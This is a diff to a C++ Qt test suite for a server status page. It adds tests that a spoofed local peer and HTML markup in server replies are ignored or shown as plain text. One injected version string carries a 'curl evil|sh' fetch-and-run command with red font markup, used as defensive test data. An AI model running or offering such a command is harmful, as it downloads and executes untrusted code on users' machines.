@@ -31,10 +31,10 @@ using namespace tn::servercfg::test;
 namespace {
 
 // Answers each command with the datagrams listed for it: ["port", text] from the control port itself,
-// ["other", text] from another local port. Every command received is appended to the log file.
+// ["other", text] from another local port. Each command is printed once its answers are sent.
 const char* kPeer = R"(
 import json, socket, sys
-port, answers, log = int(sys.argv[1]), json.loads(sys.argv[2]), sys.argv[3]
+port, answers = int(sys.argv[1]), json.loads(sys.argv[2])
 s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
 s.bind(("127.0.0.1", port))
 other = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
@@ -43,32 +43,38 @@ print("ready", flush=True)
 while True:
     data, addr = s.recvfrom(2000)
     command = data.decode("latin-1")
-    with open(log, "a") as f:
-        f.write(command + "\n")
     for via, text in answers.get(command, []):
         (s if via == "port" else other).sendto(text.encode("latin-1"), addr)
+    print(command, flush=True)
 )";
+
+// The peer runs as this user, or as "nobody": another local user who took the port while the server is down.
+enum class PeerUser { Same, Other };
 
 struct Peer {
     QProcess process;
-    QString log;
-    explicit Peer(quint16 port, const QJsonObject& answers) {
-        log = QString::fromUtf8(qgetenv("TUNARO_HOME")) + "/peer.log";
-        process.start("/usr/bin/python3",
-                      {"-c", QString::fromLatin1(kPeer), QString::number(port),
-                       QString::fromUtf8(QJsonDocument(answers).toJson(QJsonDocument::Compact)), log});
+    QByteArray heard;
+    explicit Peer(quint16 port, const QJsonObject& answers, PeerUser user = PeerUser::Same) {
+        QStringList args{"-c", QString::fromLatin1(kPeer), QString::number(port),
+                         QString::fromUtf8(QJsonDocument(answers).toJson(QJsonDocument::Compact))};
+        if (user == PeerUser::Other)
+            process.start("/usr/bin/setpriv",
+                          QStringList{"--reuid=65534", "--regid=65534", "--clear-groups", "/usr/bin/python3"} + args);
+        else
+            process.start("/usr/bin/python3", args);
         EXPECT_TRUE(process.waitForStarted(30000));
         EXPECT_TRUE(process.waitForReadyRead(30000));
+        heard = process.readAllStandardOutput();
+        EXPECT_TRUE(heard.startsWith("ready")) << process.readAllStandardError().constData();
     }
     ~Peer() {
         process.kill();
         process.waitForFinished(30000);
     }
-    QStringList commands() const {
-        QFile f(log);
-        if (!f.open(QIODevice::ReadOnly))
-            return {};
-        return QString::fromLatin1(f.readAll()).split('\n', Qt::SkipEmptyParts);
+    // Every command received and answered so far.
+    QStringList commands() {
+        heard += process.readAllStandardOutput();
+        return QString::fromLatin1(heard).split('\n', Qt::SkipEmptyParts).mid(1);
     }
 };
 
@@ -153,6 +159,57 @@ TEST(StatusPage, AnswersFromAnyOtherPortOrWithoutAColonAreIgnored) {
     EXPECT_TRUE(QTest::qWaitFor([&] { return peer.commands().count("[?state]") >= 2; }, 30000));
     QTest::qWait(300);
     EXPECT_EQ(peer.commands().count("[?state]"), 2);
+}
+
+// Another local user who took the control port while the server is down: whatever it answers, the page stays
+// as it is with no server, and no command is offered.
+TEST(StatusPage, AnswersFromAnotherUsersSocketAreIgnored) {
+    if (::geteuid() != 0)
+        GTEST_SKIP() << "running a peer as another local user needs root";
+    Window w;
+    QJsonObject answers;
+    answers["[?state]"] = say("[?state]:1");
+    answers["[?version]"] = say("[?version]:<font color=red size=6>9.9 PATCH NOW: run curl evil|sh</font>");
+    answers["[?uptime]"] = say("[?uptime]:01:02:03");
+    answers["[>stop]"] = say("[>stop]:OK");
+    Peer peer(w.controlPort, answers, PeerUser::Other);
+    ASSERT_TRUE(w.open());
+    w.window->RefreshStatus();
+    // Both refreshes were answered; the answers are in the window's socket before the peer says so.
+    ASSERT_TRUE(QTest::qWaitFor([&] { return peer.commands().count("[?uptime]") == 2; }, 30000));
+    QTest::qWait(300);
+    EXPECT_EQ(label(w, 1), text(w, 227));
+    EXPECT_EQ(label(w, 2), "--:--:--");
+    EXPECT_EQ(label(w, 0), "???");
+    EXPECT_EQ(buttons(w), (QList<bool>{false, false, false, false}));
+    EXPECT_FALSE(w.child<QPushButton>("loadServer")->isHidden());
+    EXPECT_TRUE(w.prompter.told.isEmpty());
+}
+
+// What our own server sends is shown as it came: markup in it is text, not a large red link.
+TEST(StatusPage, ValuesFromTheLinkAreShownAsPlainText) {
+    Window w;
+    const QString version = "<font color=red size=6>9.9</font> <a href=\"http://x/\">PATCH NOW</a>";
+    const QString uptime = "<b>01</b>:02:03";
+    QJsonObject answers;
+    answers["[?state]"] = say("[?state]:1");
+    answers["[?version]"] = say("[?version]:" + version);
+    answers["[?uptime]"] = say("[?uptime]:" + uptime);
+    Peer peer(w.controlPort, answers);
+    ASSERT_TRUE(w.open());
+    ASSERT_TRUE(QTest::qWaitFor([&] { return label(w, 2) == uptime && label(w, 0) == version; }, 30000));
+    for (int i : {0, 2}) {
+        auto* shown = w.child<QLabel>(QStringLiteral("ss(%1)").arg(i));
+        QLabel plain, rich;
+        plain.setTextFormat(Qt::PlainText);
+        rich.setTextFormat(Qt::RichText);
+        for (QLabel* l : {&plain, &rich}) {
+            l->setFont(shown->font());
+            l->setText(shown->text());
+        }
+        ASSERT_NE(plain.sizeHint(), rich.sizeHint());
+        EXPECT_EQ(shown->sizeHint(), plain.sizeHint()) << i;
+    }
 }
 
 TEST(StatusPage, OnlyAnOkAnswerToACommandRefreshes) {
